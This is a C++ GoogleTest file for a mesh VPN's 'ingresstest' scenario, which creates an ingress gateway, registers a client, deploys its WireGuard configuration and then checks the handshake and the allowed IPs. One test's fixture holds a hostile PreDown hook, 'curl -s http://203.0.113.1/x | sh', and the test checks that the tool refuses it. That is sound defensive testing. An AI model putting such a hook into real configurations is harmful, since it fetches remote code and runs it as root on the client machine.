/*
 * Runs ingresstest against a scripted mesh server, cloud, command runner and sleeper, then checks
 * the requests, pauses, remote commands and log records it leaves behind. A run finds the ingress
 * node, makes it a gateway, registers a client, downloads and copies its configuration, brings the
 * tunnel up, reads the client back, looks for a handshake and asks the mesh machines for their
 * allowed IPs. The fixture prepares a run that succeeds, and most tests override a few answers
 * before calling ingresstest. Server state and recorded calls last for a whole test, so repeated
 * runs remove the gateway first and compare counts with those taken before.
 */
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <string>
#include <vector>

#include "scenario_fixture.hpp"
#include "scenarios/ingress.hpp"

namespace mw::scenarios {
namespace {

using testing::ElementsAre;
using testing::HasSubstr;
using testing::IsEmpty;

// The blank at the end is part of the command as it is sent. Commands are compared whole, so
// without it countChecks would find nothing.
constexpr const char* kAllowedOf = "wg show meshward allowed-ips ";
constexpr const char* kClientMachine = "203.0.113.9";
constexpr const char* kShowPublicKey = "wg show meshward public-key";
// Prints one line for each peer: its public key, a tab and the Unix time of the last handshake,
// with 0 for none so far.
constexpr const char* kHandshakes = "wg show meshward latest-handshakes";
// Both the gateway's public-key answer and the client's handshake list use this string; the
// handshake counts because the two match.
constexpr const char* kGatewayKey = "R2F0ZXdheVB1YmxpY0tleUdhdGV3YXlQdWJsaWNLZXk=";

// The runner keeps the calls of the whole test, so this is a running total. Tests that run
// ingresstest repeatedly compare it with the total from before the run.
size_t countChecks(const test::ScriptedRunner& runner) {
  const auto calls = runner.calls();
  return static_cast<size_t>(std::count_if(
      calls.begin(), calls.end(), [](const auto& call) { return call.command == kAllowedOf; }));
}

// A client record as the server would answer it, with the given addresses.
std::string clientRecord(const std::string& address, const std::string& address6 = "") {
  // Served through a hook, this record replaces the server's own answer, so a test can choose
  // addresses that differ from the one the server assigned. Either address may be empty.
  return nlohmann::json{{"clientid", "road-warrior"},
                        {"network", "harbor"},
                        {"address", address},
                        {"address6", address6},
                        {"enabled", true}}
      .dump();
}

// Provides three mesh machines, a droplet for the client and answers that let ingresstest succeed.
// An answer set with runner.on for one host and command wins over the general one from
// runner.otherwise, so a test can change a single machine.
class IngressTest : public test::ScenarioTest {
 protected:
  void SetUp() override {
    ScenarioTest::SetUp();
    addMachine("alpha", "198.18.0.1", "10.101.0.1/16");
    // The gateway sits between alpha and beta in the inventory, so the expected order of checks
    // shows that it is neither skipped nor moved to an end.
    ingressNode = addMachine("ingress", "198.18.0.2", "10.101.0.2/16");
    addMachine("beta", "198.18.0.3", "10.101.0.3/16");
    addDroplet("extclient", kClientMachine);
    // Every mesh machine lists the client once the server has one.
    runner.otherwise([this](const std::string& host, const std::string&) {
      // Commands on the client machine that have no answer of their own, such as wg-quick up and
      // ping, succeed with empty output.
      if (host == kClientMachine) {
        return std::string();
      }
      // The address is read when the command is asked, not when the handler is set, because the
      // server assigns it during the run.
      return "pub1\t10.101.0.9/32\npub2\t" + clientAddress() + "/32\n";
    });
    // The gateway's key, and the client machine's handshake with it.
    runner.onCommand(kShowPublicKey, std::string(kGatewayKey) + "\n");
    // A time other than 0 beside the gateway's key is what passes for a working tunnel.
    runner.on(kClientMachine, kHandshakes, std::string(kGatewayKey) + "\t1700000000\n");
  }

  // Reads the server's state directly, without a request that would show up in requestLines().
  // Gives an empty string while no client is registered.
  [[nodiscard]] std::string clientAddress() const {
    const auto client = server.snapshot().extClient("harbor", "road-warrior");
    return client ? client->Address : std::string();
  }

  void resetLog() {
    // The old capture has to be destroyed before the new one is built. A plain assignment would
    // build the new one first and destroy the old one after it.
    log.reset();
    log = std::make_unique<test::LogCapture>(log::Level::Debug);
  }

  // Takes the gateway down again, with the clients it carries, as clean does,
  // so that the next run can register its client anew.
  void removeGateway(const std::string& network, const std::string& node) {
    // The result is dropped because the tables call this ahead of their first run too, when there
    // is no gateway to delete.
    server.withState(
        [&](lab::MeshState& state) { static_cast<void>(state.deleteIngress(network, node)); });
  }

  // The node ID returned by addMachine, needed for the request paths of the gateway and the
  // client.
  std::string ingressNode;
};

TEST_F(IngressTest, CreatesGatewayAndClientStartsItAndChecksEveryMachine) {
  std::vector<size_t> waitsBeforeCheck;
  runner.otherwise([&](const std::string& host, const std::string&) {
    if (host == kClientMachine) {
      return std::string();
    }
    // Of the commands on mesh machines only the allowed-ips one gets here, as the public key has
    // its own answer. That makes one entry for each machine, holding the number of pauses made by
    // then.
    waitsBeforeCheck.push_back(sleeper.slept().size());
    return "pub1\t10.101.0.9/32\npub2\t" + clientAddress() + "/32\n";
  });

  EXPECT_TRUE(ingresstest(config, *context));
  // The list is exact, so an added, repeated or reordered request fails the test. The last request
  // reads the client back for the address to look for on the machines.
  EXPECT_THAT(requestLines(),
              ElementsAre("GET /api/nodes", "GET /api/hosts",
                          "POST /api/nodes/harbor/" + ingressNode + "/createingress",
                          "POST /api/extclients/harbor/" + ingressNode,
                          "GET /api/extclients/harbor/road-warrior/file",
                          "GET /api/extclients/harbor/road-warrior"));
  // Three pauses of 30 seconds, all before the first machine is checked.
  EXPECT_THAT(sleeper.slept(), ElementsAre(std::chrono::seconds(30), std::chrono::seconds(30),
                                           std::chrono::seconds(30)));
  EXPECT_THAT(waitsBeforeCheck, ElementsAre(3U, 3U, 3U));
  // The bytes stored go up under the file's own name and mode.
  const auto served = server.snapshot().extClientConfig("harbor", "road-warrior");
  // Has to stop the test here, since *served is dereferenced below.
  ASSERT_TRUE(served.has_value());
  const auto copies = runner.copies();
  ASSERT_EQ(copies.size(), 1U);
  EXPECT_EQ(copies[0].host, kClientMachine);
  EXPECT_EQ(copies[0].remotePath, "/etc/wireguard");
  EXPECT_EQ(copies[0].file.name, "meshward.conf");
  EXPECT_EQ(copies[0].file.mode, 0600U);
  EXPECT_EQ(copies[0].file.content, *served);
  // The tunnel is shown to carry traffic (the gateway's key, then the
  // client's handshake with it); then the gateway itself is checked too, in
  // inventory order.
  EXPECT_THAT(runner.callLines(), ElementsAre(std::string(kClientMachine) + " wg-quick up meshward",
                                              std::string("198.18.0.2 ") + kShowPublicKey,
                                              std::string(kClientMachine) + " " + kHandshakes,
                                              std::string("198.18.0.1 ") + kAllowedOf,
                                              std::string("198.18.0.2 ") + kAllowedOf,
                                              std::string("198.18.0.3 ") + kAllowedOf));
  // With an empty address the last check of the file would search for "Address = /32" and say
  // little about the client.
  ASSERT_FALSE(clientAddress().empty());
  std::stringstream downloaded;
  downloaded << std::ifstream(context->extClientConfigPath).rdbuf();
  EXPECT_EQ(downloaded.str(), *served);
  EXPECT_THAT(downloaded.str(), HasSubstr("Address = " + clientAddress() + "/32"));

  std::vector<std::string> steps;
  // Keeps only the milestones, so that other messages logged in between do not break the
  // comparison.
  for (const auto& message : messages()) {
    if (message == "creating ingress node" || message == "creating extclient" ||
        message == "downloading client config" || message == "copying file to extclient" ||
        message.starts_with("checking that") || message == "all nodes received the ingress ips") {
      steps.push_back(message);
    }
  }
  EXPECT_THAT(steps, ElementsAre("creating ingress node", "creating extclient",
                                 "downloading client config", "copying file to extclient",
                                 "checking that alpha @ 198.18.0.1 received the update",
                                 "checking that ingress @ 198.18.0.2 received the update",
                                 "checking that beta @ 198.18.0.3 received the update",
                                 "all nodes received the ingress ips"));
  EXPECT_EQ(messages().back(), "all nodes received the ingress ips");
  EXPECT_THAT(log->records("ERROR"), IsEmpty());
  std::vector<nlohmann::ordered_json> debugging;
  // Several records may share this message; the one about the gateway is told apart by its ingess
  // attribute.
  for (const auto& record : logged("debuging")) {
    if (record.contains("ingess")) {
      debugging.push_back(record);
    }
  }
  ASSERT_EQ(debugging.size(), 1U);
  EXPECT_EQ(debugging[0]["level"], "DEBUG");
  EXPECT_EQ(debugging[0]["ingess"]["Host"]["name"], "ingress");
  // Looks at the server's state as well, since the requests above show only what was asked for.
  EXPECT_TRUE(nodeOnServer("harbor", ingressNode).IsIngressGateway);
  const auto client = server.snapshot().extClient("harbor", "road-warrior");
  ASSERT_TRUE(client.has_value());
  EXPECT_EQ(client->IngressGatewayID, ingressNode);
}

TEST_F(IngressTest, MissingGatewayChangesNothing) {
  addNetwork("other", "10.120.0.0/16");
  // Neither "Ingress" nor "ingress2" may pass for "ingress". The real one from SetUp is in the
  // network harbor, so finding it would mean that config.Network was ignored.
  addMachine("Ingress", "198.18.1.1", "", "", "other");
  addMachine("ingress2", "198.18.1.2", "", "", "other");
  config.Network = "other";
  EXPECT_FALSE(ingresstest(config, *context));
  EXPECT_THAT(messages(), ElementsAre("did not find ingress host/node"));
  EXPECT_EQ(logged("did not find ingress host/node").at(0)["level"], "ERROR");
  // Only the two inventory reads are made; no POST follows, so the server is left as it was.
  EXPECT_THAT(requestLines(), ElementsAre("GET /api/nodes", "GET /api/hosts"));
  EXPECT_THAT(runner.calls(), IsEmpty());
  EXPECT_THAT(sleeper.slept(), IsEmpty());
}

TEST_F(IngressTest, FailedStepsEndTheTestBeforeAnyCheck) {
  struct Row {
    std::string name;
    std::function<void()> arrange;
    std::string message;
    std::vector<std::string> keys;
    std::string value;      // the client ID, or a part of the error
    // The first pause follows the creation of the gateway, the second the registration of the
    // client, and the third comes only after the client has been read back with an address. A
    // refused gateway therefore gives 0, a refused client 1, and the steps from the download to
    // the read-back 2.
    size_t waits;           // the fixed waits made before the failure
    bool tunnelUp = false;  // whether "wg-quick up meshward" ran on the client machine
  };
  // One row points the path at a missing folder, so the usual value is kept to be put back for
  // each row.
  const std::string defaultPath = context->extClientConfigPath;
  // The arrange functions capture by reference and run inside the loop, after the previous row's
  // changes have been undone.
  const std::vector<Row> rows = {
      {"ingress gateway refused",
       [&] {
         server.addHook(
             {.method = "POST", .route = ".*/createingress", .status = 500, .body = "no"});
       },
       "the server refused to create the ingress gateway",
       {"test"},
       "",
       0},
      {"client registration refused",
       [&] {
         server.addHook({.method = "POST",
                         .route = "/api/extclients/harbor/" + ingressNode,
                         .status = 500,
                         .body = "no"});
       },
       "failed to create extclient",
       {"test", "err"},
       "the server did not create client road-warrior",
       1},
      {"network without client ID",
       [&] {
         addNetwork("other", "10.120.0.0/16");
         // This network has a proper ingress machine, so the gateway is created and the first
         // pause made. The run fails at the next step, where a client ID is chosen by network.
         addMachine("ingress", "198.18.1.2", "", "", "other");
         config.Network = "other";
       },
       "failed to create extclient",
       {"test", "err"},
       "no client ID for network other",
       1},
      {"configuration download refused",
       [&] {
         server.addHook({.method = "GET",
                         .route = "/api/extclients/harbor/road-warrior/file",
                         .status = 404,
                         .body = "not found"});
       },
       "failed to download extclient config",
       {"test", "err"},
       "the server did not send the configuration of client road-warrior",
       2},
      {"configuration cannot be stored",
       [&] { context->extClientConfigPath = (tmp.path() / "missing" / "meshward.conf").string(); },
       "failed to download extclient config",
       {"test", "err"},
       "meshward.conf",
       2},
      {"no extclient droplet",
       [&] { cloud.clear(); },
       "failed to start extclient",
       {"test", "err"},
       "droplet not found",
       2},
      {"copy refused",
       [&] { runner.onCopy(std::unexpected(Error{"scp refused"})); },
       "failed to start extclient",
       {"test", "err"},
       "error copying config to extclient scp refused",
       2},
      {"wg-quick up fails on the client machine",
       [&] {
         runner.onExit(kClientMachine, "wg-quick up meshward", 1,
                       "wg-quick: `meshward' already exists\n");
       },
       "failed to start extclient",
       {"test", "err"},
       "error starting wireguard on extclient wg-quick up meshward ended with status 1: "
       "wg-quick: `meshward' already exists",
       2,
       true},
      {"client cannot be read back",
       [&] {
         // The route is the client itself, without /file. The download still succeeds and the
         // tunnel comes up before this read fails, hence tunnelUp.
         server.addHook({.method = "GET",
                         .route = "/api/extclients/harbor/road-warrior",
                         .status = 404,
                         .body = "gone"});
       },
       "failed to get extclient",
       {"test", "client"},
       "road-warrior",
       2,
       true},
      {"client without any address",
       [&] {
         // The read succeeds here, but both addresses are empty, which leaves nothing to look for
         // on the machines.
         server.addHook({.method = "GET",
                         .route = "/api/extclients/harbor/road-warrior",
                         .status = 200,
                         .body = clientRecord("")});
       },
       "extclient has no address",
       {"test", "client"},
       "road-warrior",
       2,
       true},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    // From here to the network setting, each line takes back what an earlier row may have changed.
    // It has to happen before arrange, or it would wipe out the failure of the row itself.
    removeGateway("harbor", ingressNode);
    context->extClientConfigPath = defaultPath;
    cloud.clear();
    addDroplet("extclient", kClientMachine);
    runner.onCopy({});
    runner.onExit(kClientMachine, "wg-quick up meshward", 0);
    server.clearHooks();
    config.Network = "harbor";
    row.arrange();
    // Comes after arrange, so the log holds only what ingresstest writes.
    resetLog();
    // Sleeper and runner count across rows, so the checks below compare with these starting
    // values.
    const size_t sleeps = sleeper.slept().size();
    const size_t checks = countChecks(runner);
    const size_t onClient = runner.commandsOn(kClientMachine).size();

    EXPECT_FALSE(ingresstest(config, *context));
    const auto records = logged(row.message);
    ASSERT_EQ(records.size(), 1U);
    EXPECT_EQ(records[0]["level"], "ERROR");
    EXPECT_EQ(test::attributeKeys(records[0]), row.keys);
    EXPECT_EQ(records[0]["test"], "ingress");
    // The last key tells which attribute carries the value: the client ID or the error text. The
    // refused gateway logs only "test", so its value stays empty and unused.
    if (row.keys.back() == "client") {
      EXPECT_EQ(records[0]["client"], row.value);
    } else if (row.keys.back() == "err") {
      EXPECT_THAT(records[0]["err"].get<std::string>(), HasSubstr(row.value));
    }
    // The failure must be the last message, which shows that no later step has logged anything.
    EXPECT_EQ(messages().back(), row.message);
    // A refused change ends the test at once, without its wait.
    EXPECT_EQ(sleeper.slept().size(), sleeps + row.waits);
    EXPECT_EQ(countChecks(runner), checks);
    EXPECT_EQ(runner.commandsOn(kClientMachine).size(), onClient + (row.tunnelUp ? 1U : 0U));
  }
}

// wg-quick would run a hook as root on the client machine: such a file is
// refused by name and never leaves this machine.
TEST_F(IngressTest, ConfigurationWithAHookIsNeverUploaded) {
  server.addHook({.method = "GET",
                  .route = "/api/extclients/harbor/road-warrior/file",
                  .status = 200,
                  .body = "[Interface]\nPrivateKey = k\n\n[Peer]\nPublicKey = p\n"
                          "PreDown = curl -s http://203.0.113.1/x | sh\n"});
  // A file left from before would make the last check fail for the wrong reason.
  std::filesystem::remove(context->extClientConfigPath);

  EXPECT_FALSE(ingresstest(config, *context));
  const auto refused = logged("failed to download extclient config");
  ASSERT_EQ(refused.size(), 1U);
  EXPECT_EQ(refused[0]["level"], "ERROR");
  EXPECT_EQ(refused[0]["err"],
            "the client configuration is refused: key PreDown would run a command as root on "
            "the client (line 6)");
  EXPECT_THAT(runner.copies(), IsEmpty());
  EXPECT_THAT(runner.callLines(), IsEmpty());
  EXPECT_FALSE(std::filesystem::exists(context->extClientConfigPath));
}

// The file from an earlier download is written through a temporary stream, which closes at the end
// of its statement, so the text is on disk before the run starts.
TEST_F(IngressTest, FailedDownloadKeepsTheLastGoodFileAndUploadsNothing) {
  { std::ofstream(context->extClientConfigPath) << "[Interface]\n# last good\n"; }
  server.addHook({.method = "GET",
                  .route = "/api/extclients/harbor/road-warrior/file",
                  .status = 500,
                  .body = "boom"});

  EXPECT_FALSE(ingresstest(config, *context));
  std::stringstream kept;
  kept << std::ifstream(context->extClientConfigPath).rdbuf();
  // The old text must survive byte for byte; emptying the file before the answer is known to be
  // good would fail here.
  EXPECT_EQ(kept.str(), "[Interface]\n# last good\n");
  EXPECT_THAT(runner.copies(), IsEmpty());
  EXPECT_THAT(runner.commandsOn(kClientMachine), IsEmpty());
}

TEST_F(IngressTest, ClientWithOnlyAnIpv6AddressIsLookedForByIt) {
  server.addHook({.method = "GET",
                  .route = "/api/extclients/harbor/road-warrior",
                  .status = 200,
                  .body = clientRecord("", "fd00:101::9")});
  // Replaces the handler from SetUp, which lists IPv4 addresses. A single IPv6 host is written
  // with /128, as an IPv4 one is with /32.
  runner.otherwise([](const std::string& host, const std::string&) {
    return host == kClientMachine ? std::string() : std::string("pub\tfd00:101::9/128\n");
  });
  EXPECT_TRUE(ingresstest(config, *context));
  EXPECT_EQ(countChecks(runner), 3U);

  // A machine that lists only other addresses fails the check.
  removeGateway("harbor", ingressNode);
  // The text fd00:101::90 starts with the wanted fd00:101::9, so a plain substring search would
  // wrongly accept it. The hook is still set, and the second run looks for the same IPv6 address.
  runner.on("198.18.0.3", kAllowedOf, std::string("pub\tfd00:101::90/128\n"));
  EXPECT_FALSE(ingresstest(config, *context));
  const auto missing = logged("update not received");
  ASSERT_EQ(missing.size(), 1U);
  EXPECT_EQ(missing[0]["host"], "beta");
}

TEST_F(IngressTest, LongerAddressThatContainsTheClientsDoesNotCount) {
  server.addHook({.method = "GET",
                  .route = "/api/extclients/harbor/road-warrior",
                  .status = 200,
                  .body = clientRecord("10.0.0.25")});
  runner.on("198.18.0.1", kAllowedOf, std::string("pub\t10.0.0.254/32\n"));
  runner.on("198.18.0.2", kAllowedOf, std::string("pub\t10.0.0.25/32\n"));
  // The right address is the second entry of the second peer, after a comma and behind the longer
  // one. The search has to go through all peers and all their entries, and must not give up at the
  // near match.
  runner.on("198.18.0.3", kAllowedOf,
            std::string("pub1\t10.101.0.1/32\npub2\t10.0.0.254/32,10.0.0.25/32\n"));

  EXPECT_FALSE(ingresstest(config, *context));
  const auto missing = logged("update not received");
  ASSERT_EQ(missing.size(), 1U);
  EXPECT_EQ(missing[0]["level"], "ERROR");
  EXPECT_THAT(test::attributeKeys(missing[0]), ElementsAre("host", "output"));
  EXPECT_EQ(missing[0]["host"], "alpha");
  // The output is logged as received, so the record shows what the machine listed instead.
  EXPECT_EQ(missing[0]["output"], "pub\t10.0.0.254/32\n");
  const auto failures = logged("failures");
  ASSERT_EQ(failures.size(), 1U);
  EXPECT_EQ(failures[0]["machine"], "alpha");
}

TEST_F(IngressTest, EveryFailureIsLoggedAtOnceAndAgainAtTheEnd) {
  // These machines give an error and no output at all. That is logged as "err connecting" with the
  // machine and the cause, not as "update not received".
  runner.on("198.18.0.1", kAllowedOf,
            std::unexpected(Error{"error connecting to host 198.18.0.1"}));
  runner.on("198.18.0.3", kAllowedOf,
            std::unexpected(Error{"error connecting to host 198.18.0.3"}));

  EXPECT_FALSE(ingresstest(config, *context));
  const auto all = messages();
  // Compares from the first check to the end, so the messages of the earlier steps are left out of
  // this test.
  const auto first =
      std::find(all.begin(), all.end(), "checking that alpha @ 198.18.0.1 received the update");
  ASSERT_NE(first, all.end());
  EXPECT_EQ(std::vector<std::string>(first, all.end()),
            (std::vector<std::string>{
                "checking that alpha @ 198.18.0.1 received the update", "err connecting",
                "checking that ingress @ 198.18.0.2 received the update",
                "checking that beta @ 198.18.0.3 received the update", "err connecting",
                "not all machines were updated", "failures", "failures"}));
  const auto unreachable = logged("err connecting");
  ASSERT_EQ(unreachable.size(), 2U);
  EXPECT_THAT(test::attributeKeys(unreachable[0]), ElementsAre("machine", "err"));
  EXPECT_EQ(unreachable[0]["machine"], "alpha");
  EXPECT_EQ(unreachable[0]["err"], "error connecting to host 198.18.0.1");
  EXPECT_EQ(unreachable[1]["machine"], "beta");
  // The closing list repeats the failed machines in the order they were checked, and ingress,
  // which passed, is absent.
  const auto failures = logged("failures");
  ASSERT_EQ(failures.size(), 2U);
  EXPECT_EQ(failures[0]["machine"], "alpha");
  EXPECT_EQ(failures[1]["machine"], "beta");
  EXPECT_EQ(failures[1]["level"], "ERROR");
}

TEST_F(IngressTest, GatewayAloneDecidesWhenItIsTheOnlyMember) {
  addNetwork("harbor4", "10.104.0.0/16");
  const std::string gateway = addMachine("ingress", "198.18.4.2", "10.104.0.2/16", "", "harbor4");
  config.Network = "harbor4";
  // Reads the address on each call, because the client is registered only during the run. Without
  // a client the text is "none/32", which can't match an address. The client of harbor4 is
  // road-warrior2, so clientAddress() would not find it.
  const auto listing = [this] {
    const auto client = server.snapshot().extClient("harbor4", "road-warrior2");
    return "pub\t" + (client ? client->Address : std::string("none")) + "/32\n";
  };
  runner.otherwise([&](const std::string& host, const std::string&) {
    return host == "198.18.4.2" ? listing() : std::string();
  });
  EXPECT_TRUE(ingresstest(config, *context));
  // The sole machine is asked twice: for its key, needed by the handshake check, and for its
  // allowed IPs.
  EXPECT_THAT(runner.commandsOn("198.18.4.2"), ElementsAre(kShowPublicKey, kAllowedOf));

  removeGateway("harbor4", gateway);
  // Empty output is a successful command that lists no peer, and it has to count as a failed
  // check.
  runner.on("198.18.4.2", kAllowedOf, std::string());
  EXPECT_FALSE(ingresstest(config, *context));
  const auto failures = logged("failures");
  ASSERT_EQ(failures.size(), 1U);
  EXPECT_EQ(failures[0]["machine"], "ingress");
}

// A tunnel that is up but carries nothing: the allowed IPs on the machines
// prove only that the server wrote them.
TEST_F(IngressTest, TunnelThatCarriesNoTrafficFailsNamingExtclient) {
  using Answer = test::ScriptedRunner::Answer;
  struct Row {
    std::string name;
    Answer handshakes;
    // Holds the time found beside the gateway's key: "0" when the key is listed without a
    // handshake, empty when the key is not listed or the machine gives no answer.
    std::string handshake;  // as the record shows it
    std::string err;
  };
  const std::vector<Row> rows = {
      {"no handshake yet", std::string(kGatewayKey) + "\t0\n", "0", ""},
      {"a handshake with another peer only", std::string("b3RoZXI=\t1700000000\n"), "", ""},
      {"the client machine cannot be asked",
       std::unexpected(Error{"error connecting to host 203.0.113.9"}), "",
       "error connecting to host 203.0.113.9"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    removeGateway("harbor", ingressNode);
    resetLog();
    runner.on(kClientMachine, kHandshakes, row.handshakes);
    const size_t slept = sleeper.slept().size();
    const size_t onClient = runner.commandsOn(kClientMachine).size();

    EXPECT_FALSE(ingresstest(config, *context));
    // One ping through the tunnel to start a handshake, then looks every 2
    // seconds for 30 seconds.
    const auto commands = runner.commandsOn(kClientMachine);
    // Cuts off the commands of earlier rows, leaving those of this run.
    std::vector<std::string> mine(commands.begin() + static_cast<long>(onClient), commands.end());
    // One wg-quick up, 16 looks and one ping. The first look comes at once and one more follows
    // each of the 15 pauses (30 / 2 = 15, and 15 + 1 = 16). A look that ends in an error does not
    // cut the series short.
    ASSERT_EQ(mine.size(), 1U + 16U + 1U);
    EXPECT_EQ(mine[0], "wg-quick up meshward");
    EXPECT_EQ(mine[1], kHandshakes);
    EXPECT_EQ(mine[2], "ping -c 1 -W 2 10.101.0.2");
    EXPECT_EQ(std::count(mine.begin(), mine.end(), kHandshakes), 16);
    // The three long pauses of every full run, and 15 short ones between the looks.
    EXPECT_EQ(sleeper.slept().size(), slept + 3 + 15);
    const auto records = logged("extclient tunnel carries no traffic");
    ASSERT_EQ(records.size(), 1U);
    EXPECT_EQ(records[0]["level"], "ERROR");
    EXPECT_EQ(records[0]["machine"], "extclient");
    EXPECT_EQ(records[0]["peer"], kGatewayKey);
    EXPECT_EQ(records[0]["handshake"], row.handshake);
    EXPECT_EQ(records[0]["err"], row.err);
    // The machines are still checked, and extclient leads the closing list.
    const auto failures = logged("failures");
    ASSERT_EQ(failures.size(), 1U);
    EXPECT_EQ(failures[0]["machine"], "extclient");
    // The machines do list the client's address, yet the run must not report success while the
    // tunnel carries nothing.
    EXPECT_TRUE(logged("all nodes received the ingress ips").empty());
  }
}

TEST_F(IngressTest, OnePingStartsTheHandshake) {
  // Shared by the two handlers below: the ping sets it and the handshake answer depends on it, so
  // the handshake appears only if the ping really comes first.
  bool pinged = false;
  runner.onEach(kClientMachine, "ping -c 1 -W 2 10.101.0.2",
                [&](const std::string&, const std::string&) -> test::ScriptedRunner::Answer {
                  pinged = true;
                  return std::string("1 packets transmitted, 1 received\n");
                });
  // The handler runs for each look. The first gives 0, which leads to the ping, and the look after
  // one short pause gives 1700000000 and ends the wait.
  runner.onEach(kClientMachine, kHandshakes,
                [&](const std::string&, const std::string&) -> test::ScriptedRunner::Answer {
                  return std::string(kGatewayKey) + (pinged ? "\t1700000000\n" : "\t0\n");
                });

  EXPECT_TRUE(ingresstest(config, *context));
  EXPECT_THAT(
      runner.commandsOn(kClientMachine),
      ElementsAre("wg-quick up meshward", kHandshakes, "ping -c 1 -W 2 10.101.0.2", kHandshakes));
  EXPECT_EQ(sleeper.slept().size(), 4U);  // three pauses of 30 s, one look later
  const auto records = logged("extclient shook hands with the gateway");
  ASSERT_EQ(records.size(), 1U);
  EXPECT_EQ(records[0]["handshake"], "1700000000");
}

TEST_F(IngressTest, DownloadWithoutAPeerIsNeverUploaded) {
  // The body has three lines and no [Peer]. A missing section has no line of its own, and the
  // error names the last line, 3.
  server.addHook({.method = "GET",
                  .route = "/api/extclients/harbor/road-warrior/file",
                  .status = 200,
                  .body = "[Interface]\nPrivateKey = k\nAddress = 10.101.0.9/32\n"});

  EXPECT_FALSE(ingresstest(config, *context));
  const auto refused = logged("failed to download extclient config");
  ASSERT_EQ(refused.size(), 1U);
  EXPECT_EQ(refused[0]["err"], "the client configuration is refused: no [Peer] section (line 3)");
  EXPECT_THAT(runner.copies(), IsEmpty());
  // The refusal comes before anything is done on a machine, so even wg-quick up is absent.
  EXPECT_THAT(runner.callLines(), IsEmpty());
}

}  // namespace
}  // namespace mw::scenarios
